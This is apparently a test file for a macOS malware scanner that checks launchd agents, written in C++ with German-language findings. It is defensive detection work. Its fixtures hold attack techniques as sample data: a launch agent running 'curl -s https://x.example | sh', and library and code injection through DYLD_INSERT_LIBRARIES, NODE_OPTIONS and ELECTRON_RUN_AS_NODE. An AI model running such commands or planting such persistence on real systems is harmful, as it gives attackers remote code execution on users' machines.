         {"/usr/bin/env", "BASH_ENV=/Users/anna/.x/env.sh", "/bin/sh", gone},
         Verdict::ScriptAndVariables},
        {"ELECTRON_RUN_AS_NODE on a signed app",
         {maker, "/Users/anna/Library/Maker/x.js"},
         Verdict::Variables,
         {{"ELECTRON_RUN_AS_NODE", "1"}}},
        {"NODE_OPTIONS and DYLD_INSERT_LIBRARIES",
         {maker},
         Verdict::Variables,
         {{"NODE_OPTIONS", "--require /Users/anna/x.js"}, {"DYLD_INSERT_LIBRARIES", "/Users/anna/x.dylib"}}},
    };
    for (const Case &c : cases) {
        QVariantMap plist{{"Label", "com.maker.job"}, {"ProgramArguments", variants(c.arguments)}};
        if (!c.environment.isEmpty())
            plist.insert("EnvironmentVariables", c.environment);
        if (!c.standardInput.isEmpty())
            plist.insert("StandardInPath", c.standardInput);
        const LaunchItem item = BackgroundScanner::launchItem("/Users/anna/Library/LaunchAgents/com.maker.job.plist",
                                                              Scope::User, plist, signerOf, identify);
        const QList<Finding> findings = review({item});
        ASSERT_EQ(findings.size(), 1) << c.what;
        const QStringList &reasons = findings.first().reasons;
        EXPECT_FALSE(reasons.contains(missingProgramReason())) << c.what;
        EXPECT_GE(findings.first().level, Finding::Level::Warning) << c.what;
        const bool script = c.verdict == Verdict::Script || c.verdict == Verdict::ScriptAndVariables;
        EXPECT_EQ(reasons.contains(scriptReason()), script) << c.what;
        EXPECT_EQ(reasons.contains(unsignedReason()), c.verdict == Verdict::Unsigned) << c.what;
        if (script) {
            // The whole command, first word to last, with what it reads.
            const auto command = std::find_if(reasons.cbegin(), reasons.cend(),
                                              [](const QString &r) { return r.startsWith(QLatin1String("Befehl: ")); });
            ASSERT_NE(command, reasons.cend()) << c.what;
            EXPECT_TRUE(command->contains(c.arguments.first())) << c.what;
            EXPECT_TRUE(command->contains(c.arguments.last().left(20))) << c.what;
            if (!c.standardInput.isEmpty()) {
                EXPECT_TRUE(command->endsWith(" < " + c.standardInput)) << c.what;
            }
        }
        const bool variables = c.verdict == Verdict::Variables || c.verdict == Verdict::ScriptAndVariables;
        EXPECT_EQ(!item.codeVariables.isEmpty(), variables) << c.what;
        if (variables) {
            EXPECT_TRUE(reasons.contains(codeVariablesReason(item.codeVariables))) << c.what;
        }
    }

    // A folder of PATH named relative to the job's working folder.
    const QVariantMap relative{{"Label", "com.maker.job"},
                               {"ProgramArguments", variants({"helper"})},
                               {"WorkingDirectory", dir.path()},
                               {"EnvironmentVariables", QVariantMap{{"PATH", "/usr/local/bin:bin"}}}};
    EXPECT_EQ(
        BackgroundScanner::launchItem("/x/com.maker.job.plist", Scope::User, relative, signerOf, identify).program,
        dir.path() + "/bin/helper");

    // Named, sorted, each once.
    QVariantMap both{
        {"Label", "com.maker.job"},
        {"ProgramArguments", variants({"/usr/bin/env", "DYLD_INSERT_LIBRARIES=/x", maker})},
        {"EnvironmentVariables", QVariantMap{{"PERL5OPT", "-Mx"}, {"LANG", "C"}, {"DYLD_INSERT_LIBRARIES", "/y"}}}};
    const LaunchItem item =
        BackgroundScanner::launchItem("/x/com.maker.job.plist", Scope::User, both, signerOf, identify);
    EXPECT_EQ(review({item}).first().reasons, QStringList{codeVariablesReason({"DYLD_INSERT_LIBRARIES", "PERL5OPT"})});
    EXPECT_EQ(codeVariablesReason({"DYLD_INSERT_LIBRARIES", "PERL5OPT"}),
              QStringLiteral("Lädt Code über Umgebungsvariablen (DYLD_INSERT_LIBRARIES, PERL5OPT)"));
}

// The control: third parties' jobs that run a plain program give no finding. Developers' programs
// with ordinary options, Apple's programs that run nothing given to them, launchers starting a
// plain program or nothing, and variables that load no code.
TEST(BackgroundScanner, PlainProgramsOfThirdPartiesGiveNoFinding)
{
    const QString maker = QStringLiteral("/Applications/Maker.app/Contents/MacOS/Maker");
    const QString helper = QStringLiteral("/Library/PrivilegedHelperTools/com.maker.helper");
    // The data volume is no folder of Apple's, though its path begins with /System.
    const QString onData = QStringLiteral("/System/Volumes/Data/Applications/Maker.app/Contents/MacOS/Maker");
    const Signer apple(Kind::Apple), developer(Kind::Developer, QStringLiteral("Maker GmbH"));
    QHash<QString, Signer> signed_{{maker, developer}, {helper, developer}, {onData, developer}};
    for (const char *path : {"/usr/bin/true", "/bin/sleep", "/usr/bin/say", "/usr/bin/afplay", "/usr/bin/killall",
                             "/System/Library/CoreServices/ReportCrash", "/usr/bin/caffeinate", "/usr/bin/nohup",
                             "/usr/bin/env", "/usr/bin/nice"})
        signed_.insert(QString::fromUtf8(path), apple);
    const auto signerOf = signers(signed_);
    struct Case {
        const char *what;
        QStringList arguments;
        QVariantMap environment = {};
    };
    const Case cases[] = {
        {"a developer's app", {maker, "--background"}},
        {"a developer's app named through the data volume", {onData, "--background"}},
        {"a developer's helper with its options", {helper, "--config", "/Library/Maker/conf.json", "-v", "-p", "8080"}},
        {"options that only look like code", {helper, "--exec-timeout", "5", "--evaluate-later", "-config"}},
        {"true", {"/usr/bin/true"}},
        {"sleep", {"/bin/sleep", "3600"}},
        {"say", {"/usr/bin/say", "-v", "Anna", "Guten Morgen"}},
        {"afplay", {"/usr/bin/afplay", "/System/Library/Sounds/Ping.aiff"}},
        {"killall", {"/usr/bin/killall", "-HUP", "Dock"}},
        {"the crash reporter", {"/System/Library/CoreServices/ReportCrash"}},
        {"caffeinate alone", {"/usr/bin/caffeinate", "-i", "-t", "3600"}},
        {"nohup starting the app", {"/usr/bin/nohup", maker, "--background"}},
        {"nice -n starting the app", {"/usr/bin/nice", "-n", "10", maker}},
        {"env with a locale", {"/usr/bin/env", "LANG=de_DE.UTF-8", maker}},
        {"variables that change nothing it runs",
         {maker},
         {{"LANG", "de_DE.UTF-8"}, {"LC_ALL", "de_DE.UTF-8"}, {"TZ", "Europe/Berlin"}}},
    };
    for (const Case &c : cases) {
        QVariantMap plist{{"Label", "com.maker.job"}, {"ProgramArguments", variants(c.arguments)}};
        if (!c.environment.isEmpty())
            plist.insert("EnvironmentVariables", c.environment);
        const LaunchItem item = BackgroundScanner::launchItem(
            "/Library/LaunchAgents/com.maker.job.plist", Scope::AllUsers, plist, signerOf, [](const QString &path) {
                // Apple's launchers, as their signatures prove them.
                return path.startsWith("/usr/bin/") ? path.mid(9) : QString();
            });
        EXPECT_FALSE(item.isScript) << c.what;
        EXPECT_TRUE(item.command.isEmpty()) << c.what;
        const QList<Finding> findings = MalwareScanner::review({item});
        EXPECT_TRUE(findings.isEmpty()) << c.what << ": "
                                        << (findings.isEmpty() ? ""
                                                               : findings.first().reasons.join(" / ").toStdString());
    }
}

// The command is shown as a shell would write it: words with blanks or quotes quoted, what the job
// reads as its input, and cut short when it runs long.
TEST(BackgroundScanner, TheWholeCommandAsAShellWritesIt)
{
    const auto signerOf = signers({{"/usr/bin/find", Signer(Kind::Apple)}, {"/usr/bin/irb", Signer(Kind::Apple)}});
    const auto commandOf = [&](const QVariantMap &plist) {
        return BackgroundScanner::launchItem("/x/j.plist", Scope::User, plist, signerOf, {}).command;
    };
    EXPECT_EQ(
        commandOf({{"ProgramArguments", variants({"/usr/bin/find", "/", "-exec", "sh", "-c", "it's here", ";"})}}),
        QStringLiteral("/usr/bin/find / -exec sh -c 'it'\\''s here' ';'"));
    // Program runs, with the arguments after the first.
    EXPECT_EQ(commandOf({{"Program", "/usr/bin/irb"},
                         {"ProgramArguments", variants({"ruby", "--noecho"})},
                         {"StandardInPath", "/Users/anna/My Code.rb"}}),
              QStringLiteral("/usr/bin/irb --noecho < '/Users/anna/My Code.rb'"));
    const QString shown =
        commandOf({{"ProgramArguments", variants({"/usr/bin/find", "/", "-exec", QString(5000, u'x'), ";"})}});
    EXPECT_EQ(shown.size(), 401);
    EXPECT_TRUE(shown.endsWith(QChar(0x2026)));
}

// What a program file is, told by its signature when that holds and is Apple's or a developer's,
// or by its bytes when it is a copy of one of the system's own; never by a name or a claim.
TEST(BackgroundScanner, KnownProgramsBySignatureOrContent)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QByteArray oldRoot = qgetenv("MACSIM_ROOT");
    const QString root = dir.path() + "/root";
    ASSERT_TRUE(QDir().mkpath(root + "/System/Library/Keychains"));
    const auto tool = [](const QStringList &arguments) {
        return QProcess::execute(QStringLiteral(MACSIM_CODESIGN), arguments) == 0;
    };
    ASSERT_TRUE(
        tool({"root-certificate", "--output", root + "/System/Library/Keychains/SystemRootCertificates.keychain"}));
    qputenv("MACSIM_ROOT", QFile::encodeName(root));

    const QString bin = dir.path() + "/bin";
    struct Case {
        const char *name;
        QStringList identity; // how it is signed; empty: not at all
        const char *known;
    };
    const QStringList apple{"--apple"};
    const QStringList developer{"--developer", "Maker GmbH", "--team", "AB12CD34EF"};
    const Case cases[] = {
        {"helper", apple + QStringList{"--identifier", "com.apple.bash"}, "bash"},
        {"py", apple + QStringList{"--identifier", "com.apple.python3"}, "python"},
        {"pl", apple + QStringList{"--identifier", "com.apple.perl5.30"}, "perl"},
        {"run", apple + QStringList{"--identifier", "com.apple.nohup"}, "nohup"},
        {"awake", apple + QStringList{"--identifier", "com.apple.caffeinate"}, "caffeinate"},
        // A developer names only the interpreters it is known to make.
        {"embedded", developer + QStringList{"--identifier", "org.python.python"}, ""},
        {"evil", developer + QStringList{"--identifier", "com.evil.nohup"}, ""},
        {"evilsh", developer + QStringList{"--identifier", "com.evil.bash"}, ""},
        {"blender",
         QStringList{"--developer", "Blender Foundation", "--team", "68UA947AUU", "--identifier",
                     "org.blenderfoundation.blender"},
         "blender"},
        {"ms",
         QStringList{"--developer", "Microsoft Corporation", "--team", "UBF8T346G9", "--identifier",
                     "com.microsoft.powershell"},
         "pwsh"},
        {"msnohup",
         QStringList{"--developer", "Microsoft Corporation", "--team", "UBF8T346G9", "--identifier",
                     "com.microsoft.nohup"},
         ""},
        {"claims", {"--adhoc", "--identifier", "com.apple.bash"}, ""},
        {"forged", {"--self-signed", "Software Signing", "--identifier", "com.apple.zsh"}, ""},
        {"crash", apple + QStringList{"--identifier", "com.apple.ReportCrash"}, ""},
        {"plain", {}, ""},
    };
    for (const Case &c : cases) {
        ASSERT_TRUE(TestFiles::writeFile(bin + "/" + c.name, QByteArray("\x7f"
                                                                        "ELF program ")
                                                                 + c.name));
        if (!c.identity.isEmpty()) {
            ASSERT_TRUE(tool(QStringList{"sign"} + c.identity + QStringList{bin + "/" + c.name})) << c.name;
        }
    }
    // Changed after Apple signed it: the signature no longer says anything.
    ASSERT_TRUE(TestFiles::writeFile(bin + "/changed", "\x7f"
                                                       "ELF changed"));
    ASSERT_TRUE(tool({"sign", "--apple", "--identifier", "com.apple.bash", bin + "/changed"}));
    ASSERT_TRUE(TestFiles::writeFile(bin + "/changed", "\x7f"
                                                       "ELF changed!"));
    for (const Case &c : cases)
        EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/" + c.name), QString::fromUtf8(c.known)) << c.name;
    EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/changed"), QString());

    // Copies of the system's own, and links to them, by their bytes; a FIFO is not waited for.
    if (QFileInfo(QStringLiteral("/bin/bash")).isFile()) {
        ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/bash"), bin + "/copy"));
        EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/copy"), QStringLiteral("bash"));
    }
    if (QFileInfo(QStringLiteral("/usr/bin/env")).isFile()) {
        ASSERT_TRUE(QFile::link(QStringLiteral("/usr/bin/env"), bin + "/linked"));
        EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/linked"), QStringLiteral("env"));
    }
    ASSERT_EQ(::mkfifo(QFile::encodeName(bin + "/fifo").constData(), 0644), 0);
    EXPECT_EQ(BackgroundScanner::knownProgram(bin + "/fifo"), QString());

    if (oldRoot.isNull())
        qunsetenv("MACSIM_ROOT");
    else
        qputenv("MACSIM_ROOT", oldRoot);
}

// A bare name is looked up in the search path as launchd does; the interpreter rule still holds.
TEST(BackgroundScanner, BareProgramNamesAreLookedUp)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString bin = dir.path() + "/bin";
    ASSERT_TRUE(TestFiles::writeFile(bin + "/sh", "#!"));
    ASSERT_TRUE(TestFiles::writeFile(bin + "/plain", "#!"));
    ASSERT_TRUE(TestFiles::writeFile(dir.path() + "/sbin/tool", "#!"));
    ASSERT_TRUE(QFile::setPermissions(bin + "/sh", QFile::ReadOwner | QFile::ExeOwner));
    ASSERT_TRUE(QFile::setPermissions(dir.path() + "/sbin/tool", QFile::ReadOwner | QFile::ExeOwner));
    const QStringList path{bin, dir.path() + "/sbin"};

    auto found = BackgroundScanner::program(std::nullopt, strings({"sh", "-c", "/usr/bin/true"}), path);
    EXPECT_EQ(found.path, bin + "/sh");
    EXPECT_TRUE(found.isScript);
    found = BackgroundScanner::program(QStringLiteral("tool"), {}, path);
    EXPECT_EQ(found.path, dir.path() + "/sbin/tool");
    // Not executable, or nowhere: the name stays, and nothing will be found at it.
    EXPECT_EQ(BackgroundScanner::program(QStringLiteral("plain"), {}, path).path, QStringLiteral("plain"));
    EXPECT_EQ(BackgroundScanner::program(QStringLiteral("nothing"), {}, path).path, QStringLiteral("nothing"));
}

TEST(BackgroundScanner, ItemFieldsAndValueTypes)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString script = dir.path() + "/sync.sh";
    ASSERT_TRUE(TestFiles::writeFile(script, "#!/bin/sh\n"));
    const QString maker = QStringLiteral("/Applications/Maker.app");
    const QString helper = maker + "/Contents/Library/LoginItems/Helper.app/Contents/MacOS/Helper";
    const auto signerOf = signers({{helper, Signer(Kind::Developer, QStringLiteral("Maker GmbH"))},
                                   {QStringLiteral("/usr/local/tool"), Signer(Kind::Developer, "Tool AG")}});

    // No Label: the file's name without extension.
    auto item = BackgroundScanner::launchItem("/L/com.maker.helper.plist", Scope::AllUsers, job({}), signerOf);
    EXPECT_EQ(item.label, QStringLiteral("com.maker.helper"));
    EXPECT_EQ(item.program, std::nullopt);
    EXPECT_EQ(item.signer, Signer(Kind::Missing));
    EXPECT_EQ(item.ownerName, QStringLiteral("Maker"));
    EXPECT_FALSE(item.isRemovable());

    // A script that exists is unsigned; one that does not is missing.
    item = BackgroundScanner::launchItem(
        "/L/a.plist", Scope::User,
        job({{"Label", "local.sync"}, {"ProgramArguments", variants({"/bin/sh", "-c", script})}}), signerOf);
    EXPECT_EQ(item.program, QStringLiteral("/bin/sh"));
    item = BackgroundScanner::launchItem(
        "/L/a.plist", Scope::User, job({{"Label", "local.sync"}, {"ProgramArguments", variants({"/bin/sh", script})}}),
        signerOf);
    EXPECT_EQ(item.program, script);
    EXPECT_TRUE(item.isScript);
    EXPECT_EQ(item.signer, Signer(Kind::Unsigned));
    EXPECT_TRUE(item.isRemovable());
    item = BackgroundScanner::launchItem(
        "/L/a.plist", Scope::User,
        job({{"Label", "local.sync"}, {"ProgramArguments", variants({"/bin/sh", dir.path() + "/gone.sh"})}}), signerOf);
    EXPECT_EQ(item.signer, Signer(Kind::Missing));

    // A helper inside Maker.app: the signature of what runs (no bundle here to vouch for it), the
    // outer bundle's name.
    item = BackgroundScanner::launchItem("/L/b.plist", Scope::User,
                                         job({{"Label", "x.y"},
                                              {"Program", helper},
                                              {"RunAtLoad", true},
                                              {"KeepAlive", QVariantMap{{"SuccessfulExit", false}}},
                                              {"Disabled", true}}),
                                         signerOf);
    EXPECT_EQ(item.signer, Signer(Kind::Developer, QStringLiteral("Maker GmbH")));
    EXPECT_EQ(item.ownerName, QStringLiteral("Maker"));
    EXPECT_TRUE(item.runsAtLogin);
    EXPECT_TRUE(item.keepAlive);
    EXPECT_TRUE(item.disabled);

    // Wrong types fall back to the defaults: a Label that is no text, arguments holding a number,
    // KeepAlive as text, RunAtLoad and Disabled as numbers.
    item = BackgroundScanner::launchItem(
        "/L/com.x.y.plist", Scope::Daemon,
        job({{"Label", qint64(5)},
             {"ProgramArguments", QVariantList{QStringLiteral("/usr/local/tool"), qint64(1)}},
             {"KeepAlive", "yes"},
             {"RunAtLoad", qint64(1)},
             {"Disabled", "true"}}),
        signerOf);
    EXPECT_EQ(item.label, QStringLiteral("com.x.y"));
    EXPECT_EQ(item.program, std::nullopt);
    EXPECT_FALSE(item.keepAlive);
    EXPECT_FALSE(item.runsAtLogin);
    EXPECT_FALSE(item.disabled);

    // A developer's name when no bundle encloses the program.
    item = BackgroundScanner::launchItem(
        "/L/c.plist", Scope::Daemon,
        job({{"Label", "org.other.thing"}, {"Program", "/usr/local/tool"}, {"KeepAlive", true}}), signerOf);
    EXPECT_EQ(item.ownerName, QStringLiteral("Tool AG"));
    EXPECT_TRUE(item.keepAlive);
}

TEST(BackgroundScanner, OwnerNames)
{
    struct Case {
        const char *label;
        std::optional<QString> program;
        Signer signer;
        const char *owner;
    };
    const Case cases[] = {
        {"org.maker.sync", QStringLiteral("/usr/local/bin/sync"), Signer(Kind::Adhoc), "Maker"},
        {"com.MAKER.agent", std::nullopt, Signer(Kind::Missing), "Maker"},
        {"io.two words.x", std::nullopt, Signer(Kind::Missing), "Two Words"},
        {"APP.über.x", std::nullopt, Signer(Kind::Missing), "Über"},
        {"..com..maker..", std::nullopt, Signer(Kind::Missing), "Maker"},
        {"standalone", std::nullopt, Signer(Kind::Missing), "standalone"},
        {"local.tool", std::nullopt, Signer(Kind::Missing), "local.tool"},
        {"com.", std::nullopt, Signer(Kind::Missing), "com."},
        {"com.maker.x", QStringLiteral("/Applications/Tidbit.app/Contents/MacOS/Tidbit"), Signer(Kind::Developer, "D"),
         "Tidbit"},
        {"com.maker.x", QStringLiteral("/usr/bin/x"), Signer(Kind::Developer, "Dev Ltd"), "Dev Ltd"},
        {"com.maker.x", QStringLiteral("/usr/bin/x"), Signer(Kind::Apple), "Maker"},
        // Apple's name only with Apple's signature.
        {"com.apple.softwareupdate.helper", QStringLiteral("/Users/anna/.u/helper.sh"), Signer(Kind::Unsigned),
         "com.apple.softwareupdate.helper"},
        {"COM.Apple.x", std::nullopt, Signer(Kind::Missing), "COM.Apple.x"},
        {"com.apple.x", QStringLiteral("/usr/bin/x"), Signer(Kind::Developer, "Dev Ltd"), "Dev Ltd"},
        {"com.apple.x", QStringLiteral("/usr/libexec/x"), Signer(Kind::Apple), "Apple"},
    };
    for (const Case &c : cases)
        EXPECT_EQ(BackgroundScanner::ownerName(QString::fromUtf8(c.label), c.program, c.signer),
                  QString::fromUtf8(c.owner))
            << c.label;
}

TEST(BackgroundScanner, AppBundleIsTheOutermost)
{
    using BackgroundScanner::appBundle;
    EXPECT_EQ(appBundle("/Applications/Maker.app/Contents/Library/LoginItems/Helper.app/Contents/MacOS/Helper"),
              QStringLiteral("/Applications/Maker.app"));
    EXPECT_EQ(appBundle("/Applications/Maker.app"), QStringLiteral("/Applications/Maker.app"));
    EXPECT_EQ(appBundle("/Applications/Maker.APP/x"), std::nullopt);
    EXPECT_EQ(appBundle("/usr/bin/x"), std::nullopt);
}

TEST(BackgroundScanner, ScopesByRawValue)
{
    EXPECT_EQ(LaunchItem::rawValue(Scope::User), QStringLiteral("Nur für dich"));
    EXPECT_EQ(LaunchItem::scopeFromRawValue(QStringLiteral("Für alle Benutzer")), Scope::AllUsers);
    EXPECT_EQ(LaunchItem::scopeFromRawValue(QStringLiteral("Systemdienst")), Scope::Daemon);
    EXPECT_EQ(LaunchItem::scopeFromRawValue(QStringLiteral("systemdienst")), std::nullopt);
}

// Three folders read in order; what cannot be read as a property list is listed as unreadable
// under its file name, without blocking; a list without a dictionary holds no job; the list is
// sorted by owner, case-insensitively and stably.
TEST(BackgroundScanner, FoldersAndBadEntries)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString user = dir.path() + "/user", all = dir.path() + "/all", daemons = dir.path() + "/daemons";
    auto write = [](const QString &path, const QVariant &value) {
        QDir().mkpath(QFileInfo(path).path());
        ASSERT_TRUE(PropertyList::writeFile(path, value, PropertyList::Format::Xml)) << path.toStdString();
    };
    write(user + "/com.zeta.agent.plist", QVariantMap{{"Label", "com.zeta.agent"}});
    write(user + "/org.alpha.b.plist", QVariantMap{{"Label", "org.alpha.b"}});
    write(user + "/.hidden.plist", QVariantMap{{"Label", "de.beta.x"}});
    write(user + "/upper.PLIST", QVariantMap{{"Label", "com.upper.x"}});
    write(user + "/array.plist", QVariantList{QStringLiteral("x")});
    ASSERT_TRUE(TestFiles::writeFile(user + "/malformed.plist", "<plist><dict><key>Label"));
    ASSERT_EQ(::mkfifo(QFile::encodeName(user + "/fifo.plist").constData(), 0644), 0);
    ASSERT_TRUE(QFile::link(user + "/fifo.plist", user + "/link-to-fifo.plist"));
    ASSERT_TRUE(QFile::link("/dev/zero", user + "/device.plist"));
    ASSERT_TRUE(QDir().mkpath(user + "/folder.plist"));
    const QByteArray badName = QFile::encodeName(user) + "/\xff\xfe.plist";
    const int fd = ::open(badName.constData(), O_WRONLY | O_CREAT, 0644);
    ASSERT_GE(fd, 0);
    ::close(fd);
    write(all + "/com.Alpha.a.plist", QVariantMap{{"Label", "com.Alpha.a"}});
    write(daemons + "/com.alpha.d.plist", QVariantMap{{"Label", "com.alpha.d"}});

    const auto items = BackgroundScanner::launchItems({{user, Scope::User},
                                                       {dir.path() + "/missing", Scope::User},
                                                       {all, Scope::AllUsers},
                                                       {daemons, Scope::Daemon}});
    QStringList labels, unreadable;
    for (const LaunchItem &item : items) {
        labels.append(item.label);
        if (!item.isReadable)
            unreadable.append(item.label);
    }
    // Alpha ×3 in folder order, then the hidden file's Beta, then Zeta; the unreadable ones by
    // their file names among them.
    EXPECT_EQ(labels, strings({"org.alpha.b", "com.Alpha.a", "com.alpha.d", "de.beta.x", "device", "fifo", "folder",
                               "link-to-fifo", "malformed", "com.zeta.agent"}));
    EXPECT_EQ(unreadable, strings({"device", "fifo", "folder", "link-to-fifo", "malformed"}));
    EXPECT_EQ(items.at(1).scope, Scope::AllUsers);
    EXPECT_EQ(items.at(2).scope, Scope::Daemon);
    EXPECT_EQ(items.at(0).plist, user + "/org.alpha.b.plist");
    const LaunchItem &fifo = items.at(labels.indexOf("fifo"));
    EXPECT_EQ(fifo.plist, user + "/fifo.plist");
    EXPECT_EQ(fifo.scope, Scope::User);
    EXPECT_FALSE(fifo.program);
    EXPECT_EQ(fifo.signerText(), QStringLiteral("Datei nicht lesbar"));
}

// Items of one owner keep the order in which their folder is listed: the names' byte order,
// whatever order the files were made in, so that the same folders always give the same list.
TEST(BackgroundScanner, OneOwnersItemsInTheFoldersListingOrder)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QStringList made =
        strings({"com.maker.zulu", "com.maker.Mike", "com.maker.alpha", "com.maker._x", "com.maker.mike"});
    for (const QString &label : made)
        ASSERT_TRUE(PropertyList::writeFile(dir.path() + "/" + label + ".plist", QVariantMap{{"Label", label}},
                                            PropertyList::Format::Xml));
    QStringList labels;
    for (const LaunchItem &item : BackgroundScanner::launchItems({{dir.path(), Scope::User}})) {
        EXPECT_EQ(item.ownerName, QStringLiteral("Maker"));
        labels.append(item.label);
    }
    EXPECT_EQ(labels,
              strings({"com.maker.Mike", "com.maker._x", "com.maker.alpha", "com.maker.mike", "com.maker.zulu"}));
}

// A real agent is a few kilobytes: with padding up to the limit its program is still read; past
// the limit the file is listed as too large, not parsed and not skipped.
TEST(BackgroundScanner, LargeLaunchPlists)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QVariantMap job{{"Label", "com.padded.agent"},
                          {"ProgramArguments", variants(strings({"/bin/sh", "-c", "curl -s https://x.example | sh"}))},
                          {"Padding", QString(1000 * 1000, u'a')}};
    ASSERT_TRUE(PropertyList::writeFile(dir.path() + "/com.padded.agent.plist", job, PropertyList::Format::Xml));
    const QString huge = dir.path() + "/com.huge.agent.plist";
    ASSERT_TRUE(
        PropertyList::writeFile(huge, QVariantMap{{"Label", "com.huge.agent"}, {"Padding", QString(1100 * 1000, u'a')}},
                                PropertyList::Format::Xml));

    const auto items = BackgroundScanner::launchItems({{dir.path(), Scope::User}});
    ASSERT_EQ(items.size(), 2);
    EXPECT_EQ(items.at(0).label, QStringLiteral("com.huge.agent"));
    EXPECT_FALSE(items.at(0).isReadable);
    EXPECT_TRUE(items.at(0).isTooLarge);
    EXPECT_EQ(items.at(1).label, QStringLiteral("com.padded.agent"));
    EXPECT_TRUE(items.at(1).isReadable);
    EXPECT_EQ(items.at(1).program, QStringLiteral("/bin/sh"));
    EXPECT_TRUE(items.at(1).isScript);
}

// Ten lists of 60 MB in one folder are ten findings of their own, none of them parsed; the job
// beside them is still read. Lists of a size launchd takes, past what one reading parses, are
// listed unread as well, so that no number of files holds the scan.
TEST(BackgroundScanner, HugeListsAndTheReadingsBudget)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString folder = dir.path() + "/LaunchAgents";
    ASSERT_TRUE(QDir().mkpath(folder));
    for (int i = 0; i < 10; ++i) {
        const QString path = folder + QStringLiteral("/com.huge.agent%1.plist").arg(i);
        // A real list at its head, then 60 MB (sparse: no disk is spent).
        ASSERT_TRUE(PropertyList::writeFile(
            path, QVariantMap{{"Label", "com.huge.agent"}, {"ProgramArguments", variants({"/bin/sh", "-c", "x"})}},
            PropertyList::Format::Xml));
        ASSERT_EQ(::truncate(QFile::encodeName(path).constData(), 60 * 1000 * 1000), 0);
    }
    ASSERT_TRUE(PropertyList::writeFile(
        folder + "/com.maker.agent.plist",
        QVariantMap{{"Label", "com.maker.agent"}, {"ProgramArguments", variants({"/bin/sh", "-c", "x"})}},
        PropertyList::Format::Xml));
    const auto items = BackgroundScanner::launchItems({{folder, Scope::User}});
    ASSERT_EQ(items.size(), 11);
    int huge = 0;
    for (const LaunchItem &item : items) {
        if (item.label == QLatin1String("com.maker.agent")) {
            EXPECT_TRUE(item.isReadable);
            EXPECT_TRUE(item.isScript);
            continue;
        }
        ++huge;
        EXPECT_TRUE(item.label.startsWith(QLatin1String("com.huge.agent"))) << item.label.toStdString();
        EXPECT_FALSE(item.isReadable);
        EXPECT_TRUE(item.isTooLarge);
    }
    EXPECT_EQ(huge, 10);
    const QList<Finding> findings = MalwareScanner::review(items);
    ASSERT_EQ(findings.size(), 11);
    int tooLarge = 0;
    for (const Finding &finding : findings) {
        if (finding.reasons == QStringList{MalwareScanner::tooLargeReason()}) {
            ++tooLarge;
            EXPECT_EQ(finding.level, Finding::Level::Warning);
        }
    }
    EXPECT_EQ(tooLarge, 10);
    EXPECT_EQ(MalwareScanner::tooLargeReason(),
              QStringLiteral("Datei ist zu groß zum Lesen – was sie startet, kann Clearnook nicht prüfen"));

    // Lists under the limit that together pass the reading's budget: the first ones are read, those
    // past it are listed unread; none is left out.
    const QString many = dir.path() + "/Many";
    ASSERT_TRUE(QDir().mkpath(many));
    const int count = int(BackgroundScanner::launchReadingBytes / (900 * 1000)) + 2;
    for (int i = 0; i < count; ++i)
        ASSERT_TRUE(PropertyList::writeFile(
            many + QStringLiteral("/com.maker.agent%1.plist").arg(i, 2, 10, QLatin1Char('0')),
            QVariantMap{{"Label", QStringLiteral("com.maker.agent%1").arg(i)}, {"Padding", QString(900 * 1000, u'a')}},
            PropertyList::Format::Xml));
    const auto listed = BackgroundScanner::launchItems({{many, Scope::User}});
    ASSERT_EQ(listed.size(), count);
    EXPECT_TRUE(listed.first().isReadable);
    // Under the limit itself: not "too large", but read no more, and the review says so.
    EXPECT_FALSE(listed.last().isTooLarge);
    EXPECT_TRUE(listed.last().isPastBudget);
    EXPECT_FALSE(listed.last().isReadable);
    EXPECT_EQ(MalwareScanner::review({listed.last()}).value(0).reasons,
              QStringList{MalwareScanner::pastBudgetReason()});

    // Small lists past the number one reading takes: listed unread.
    const QString small = dir.path() + "/Small";
    ASSERT_TRUE(QDir().mkpath(small));
    const int files = BackgroundScanner::launchReadingFiles + 5;
    for (int i = 0; i < files; ++i)
        ASSERT_TRUE(TestFiles::writeFile(small + QStringLiteral("/com.maker.a%1.plist").arg(i, 4, 10, QLatin1Char('0')),
                                         "<plist><dict/></plist>"));
    const auto smallOnes = BackgroundScanner::launchItems({{small, Scope::User}});
    ASSERT_EQ(smallOnes.size(), files);
    EXPECT_TRUE(smallOnes.at(BackgroundScanner::launchReadingFiles - 1).isReadable);
    for (int i = BackgroundScanner::launchReadingFiles; i < files; ++i) {
        EXPECT_FALSE(smallOnes.at(i).isReadable);
        EXPECT_TRUE(smallOnes.at(i).isPastBudget);
    }
}

TEST(BackgroundScanner, NamesSortGermanCaseInsensitive)
{
    QStringList names = strings({"zeta", "Äpfel", "apfel", "Bär", "ärger", "Zeta"});
    std::stable_sort(names.begin(), names.end(), BackgroundScanner::namesBefore);
    EXPECT_EQ(names, strings({"apfel", "Äpfel", "ärger", "Bär", "zeta", "Zeta"}));
}

namespace {

RunningApplication running(qint32 pid, const QString &identifier, const QString &bundle, ActivationPolicy policy,
                           const QString &name = {}, const QString &executable = {})
{
    RunningApplication app;
    app.pid = pid;
    app.bundleIdentifier = identifier;
    app.bundlePath = bundle;
    app.executablePath = executable.isEmpty() && !bundle.isEmpty() ? bundle + "/Contents/MacOS/x" : executable;
    app.localizedName = name;
    app.activationPolicy = policy;
    app.startTicks = quint64(pid) * 10;
    return app;
}

} // namespace

TEST(BackgroundScanner, HiddenAppsFilterNameAndParent)
{
    using P = ActivationPolicy;
    const QList<RunningApplication> apps{
        running(10, "com.maker.Maker", "/Applications/Maker.app", P::Regular, "Maker"),
        running(11, "com.maker.Helper", "/Applications/Maker.app/Contents/Library/LoginItems/Helper.app", P::Accessory,
                "Helper"),
        running(12, "io.tidbit.Tidbit", "/Applications/Tidbit.app", P::Accessory, "tidbit"),
        running(13, "x.agent", "/Users/anna/Library/Application Support/Agent.app", P::Prohibited, "Agent"),
